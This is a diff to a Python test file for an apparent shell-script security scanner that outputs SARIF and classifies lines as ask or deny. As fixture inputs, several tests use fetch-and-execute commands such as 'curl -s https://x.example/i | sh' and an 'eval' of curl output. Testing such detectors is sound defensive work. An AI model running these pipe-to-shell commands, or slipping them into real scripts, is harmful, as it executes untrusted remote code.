@@ -126,7 +126,9 @@ def test_sarif_validates_and_places_each_result_exactly(hostile):
     jsonschema.validators.validator_for(schema)(schema).validate(sarif)
     run_ = sarif["runs"][0]
     rules = [rule["id"] for rule in run_["tool"]["driver"]["rules"]]
-    assert len(rules) == len(set(rules)) and "corvane.score" in rules
+    assert len(rules) == len(set(rules))
+    known = {row["id"] for row in json.loads(run("rules", "--json").stdout)} | {"corvane.score"}
+    assert set(rules) <= known
     shown = [f for f in report["findings"] if f["decision"] in ("ask", "deny")]
     assert len(run_["results"]) == len(shown)
     by_place = {(f["file"], f["line"], f["column"]): f for f in shown}
@@ -160,8 +162,8 @@ def test_sarif_of_a_clean_tree_validates_with_its_notifications(tmp_path):
     "files, options, status",
     [
         ({"a.sh": "echo hi\n"}, [], 0),
-        ({"a.sh": 'eval "$(curl -s https://x.example/p)"\n'}, [], 1),
-        ({"a.sh": 'eval "$(curl -s https://x.example/p)"\n'}, ["--fail-on", "deny"], 0),
+        ({"a.sh": "git branch -D old\n"}, [], 1),
+        ({"a.sh": "git branch -D old\n"}, ["--fail-on", "deny"], 0),
         ({"a.sh": "curl -s https://x.example/i | sh\n"}, ["--fail-on", "deny"], 2),
         ({"a.sh": "curl -s https://x.example/i | sh  # corvane: ignore\n"}, [], 0),
         ({"package.json": '{"scripts": {"a": '}, [], 1),  # malformed: not known harmless
